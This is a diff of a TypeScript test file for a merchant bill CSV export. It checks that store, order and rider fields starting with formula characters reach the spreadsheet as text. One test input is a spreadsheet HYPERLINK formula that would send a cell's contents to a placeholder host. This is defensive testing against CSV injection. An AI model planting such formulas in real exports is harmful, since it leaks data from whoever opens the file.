@@ -76,6 +76,20 @@ describe('store bill routes', () => {
     return rows.filter((r) => r.length > 0);
   };
 
+  /** The CSV rows of store B's bill after its name and every order's number and rider are set to `planted`. */
+  const storeBExport = async (planted: string): Promise<string[][]> => {
+    const { sim, c } = session();
+    const store = sim.state.store(STORE_IDS.chainB);
+    if (!store) throw new Error('no seeded store');
+    store.name = planted;
+    for (const o of ordersData(sim.state).orders.filter((x) => x.merchant_id === STORE_IDS.chainB)) {
+      o.order_no = planted;
+      o.rider_name = planted;
+    }
+    const bytes = await c.apiClient.getBytes('merchants/me/hq-bill/export', { ...RANGE, scope: 'all', store_id: STORE_IDS.chainB });
+    return csvRows(new TextDecoder('utf-8').decode(bytes));
+  };
+
   it.each([
     ['an equals sign', '=HYPERLINK("http://x.test/?"&A1,"点我")'],
     ['an equals sign alone', '='],
@@ -91,16 +105,7 @@ describe('store bill routes', () => {
     ['a comma inside', '=1,2'],
     ['a plus before a phone number', '+8613912340002'],
   ])('a store, order and rider field beginning with %s reaches the sheet as text', async (_n, planted) => {
-    const { sim, c } = session();
-    const store = sim.state.store(STORE_IDS.chainB);
-    if (!store) throw new Error('no seeded store');
-    store.name = planted;
-    for (const o of ordersData(sim.state).orders.filter((x) => x.merchant_id === STORE_IDS.chainB)) {
-      o.order_no = planted;
-      o.rider_name = planted;
-    }
-    const bytes = await c.apiClient.getBytes('merchants/me/hq-bill/export', { ...RANGE, scope: 'all', store_id: STORE_IDS.chainB });
-    const [head, ...lines] = csvRows(new TextDecoder('utf-8').decode(bytes));
+    const [head, ...lines] = await storeBExport(planted);
     expect(head).toEqual(['门店', '订单号', '结算时间', '骑手姓名', '扣款方', '配送费', '加价']);
     expect(lines.length).toBeGreaterThan(0);
     for (const cells of lines) {
@@ -116,13 +121,8 @@ describe('store bill routes', () => {
     ['an at sign inside', 'a@b.c'],
     ['a blank before the equals sign', ' =1'],
   ])('a field with %s is written as it is', async (_n, value) => {
-    const { sim, c } = session();
-    const store = sim.state.store(STORE_IDS.chainB);
-    if (!store) throw new Error('no seeded store');
-    store.name = value;
-    const bytes = await c.apiClient.getBytes('merchants/me/hq-bill/export', { ...RANGE, scope: 'all', store_id: STORE_IDS.chainB });
-    const [, first] = csvRows(new TextDecoder('utf-8').decode(bytes));
-    expect(first?.[0]).toBe(value);
+    const [, first] = await storeBExport(value);
+    expect([first?.[0], first?.[1], first?.[3]]).toEqual([value, value, value]);
   });
 
   it.each([
